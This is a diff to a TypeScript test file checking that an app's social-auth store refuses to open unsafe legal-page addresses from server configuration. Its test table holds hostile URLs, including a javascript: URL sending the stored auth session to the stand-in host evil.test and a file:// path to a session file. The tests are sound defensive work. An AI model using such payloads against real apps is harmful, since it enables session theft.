@@ -20,6 +20,7 @@ import type { AppException } from '@/features/shared/core/data/models/app_except
 import { HiveResidentLocalDataSource } from '@/features/shared/core/data/sources/resident_local_data_source';
 import { HttpResidentRemoteDataSource } from '@/features/shared/core/data/sources/resident_remote_data_source';
 import { ResidentRepository } from '@/features/shared/core/repository/resident_repository';
+import type { UrlOpener } from '@/features/shared/core/presentation/snack_bars/url_launcher';
 import type { AnalyticsEvent } from '@/features/shared/events/domain/analytics_event';
 import { LocalAppleSignIn } from '@/platform/auth/apple_sign_in';
 import { GoogleSignInError, LocalGoogleSignIn, type GoogleSignIn } from '@/platform/auth/google_sign_in';
@@ -52,6 +53,9 @@ interface RigOptions {
   script?: ScriptedResponse[];
   google?: (base: GoogleSignIn) => GoogleSignIn;
   referral?: SocialAuthReferrals['getReferral'];
+  /** the remote configuration's legal pages */
+  legalPages?: { termsOfServiceUrl?: string; privacyPolicyUrl?: string };
+  urlOpener?: UrlOpener;
 }
 
 async function rig(options: RigOptions = {}) {
@@ -75,14 +79,17 @@ async function rig(options: RigOptions = {}) {
   );
   const seen = { errors: [] as AppException[], notVerified: [] as AppException[], reported: [] as AppException[], events: [] as AnalyticsEvent[], buildingFetches: 0, referralResets: 0 };
   const store = new SocialAuthStore({
-    config: testAppConfig(),
+    config: {
+      termsOfServiceUrl: options.legalPages?.termsOfServiceUrl ?? testAppConfig().termsOfServiceUrl,
+      privacyPolicyUrl: options.legalPages?.privacyPolicyUrl ?? testAppConfig().privacyPolicyUrl,
+    },
     socialAuth,
     residents,
     buildings: { fetchBuilding: async () => void seen.buildingFetches++ },
     errorReporting: { reportException: async (e) => void seen.reported.push(e) },
     referrals: { getReferral: options.referral ?? (async () => null), resetReferral: async () => void seen.referralResets++ },
     analytics: { emit: async (e) => void seen.events.push(e) },
-    urlOpener: { canOpen: async () => false, open: async () => {} },
+    urlOpener: options.urlOpener ?? { canOpen: async () => false, open: async () => {} },
     onError: (e) => seen.errors.push(e),
     onNotVerified: (e) => seen.notVerified.push(e),
   });
@@ -222,5 +229,26 @@ describe('SocialAuthStore links', () => {
     const { store, seen } = await rig();
     await store.openPrivacyPolicy();
     expect(seen.errors.map((e) => e.message)).toEqual([`Could not launch ${testAppConfig().privacyPolicyUrl}`]);
+  });
+
+  // the addresses come from the server's configuration: on the web a script address would run in the app's page
+  it.each([
+    ['a script', 'javascript:fetch("https://evil.test/?s="+localStorage.getItem("kivamor.auth.session"))'],
+    ['a page written into the address', 'data:text/html,<script>alert(1)</script>'],
+    ['an Android intent', 'intent://open#Intent;scheme=evil;end'],
+    ['a file of the device', 'file:///data/data/app/shared_prefs/session.xml'],
+  ])('opens no legal page that is %s, and says it could not', async (_label, url) => {
+    const opened: string[] = [];
+    const { store, seen } = await rig({ legalPages: { termsOfServiceUrl: url }, urlOpener: { canOpen: async () => true, open: async (u) => void opened.push(u) } });
+    await store.openTermsAndConditions();
+    expect(opened).toEqual([]);
+    expect(seen.errors).toHaveLength(1);
+  });
+
+  it('opens a legal page on the web', async () => {
+    const opened: string[] = [];
+    const { store, seen } = await rig({ legalPages: { privacyPolicyUrl: 'https://kivamor.test/privacy' }, urlOpener: { canOpen: async () => true, open: async (u) => void opened.push(u) } });
+    await store.openPrivacyPolicy();
+    expect([opened, seen.errors]).toEqual([['https://kivamor.test/privacy'], []]);
   });
 });
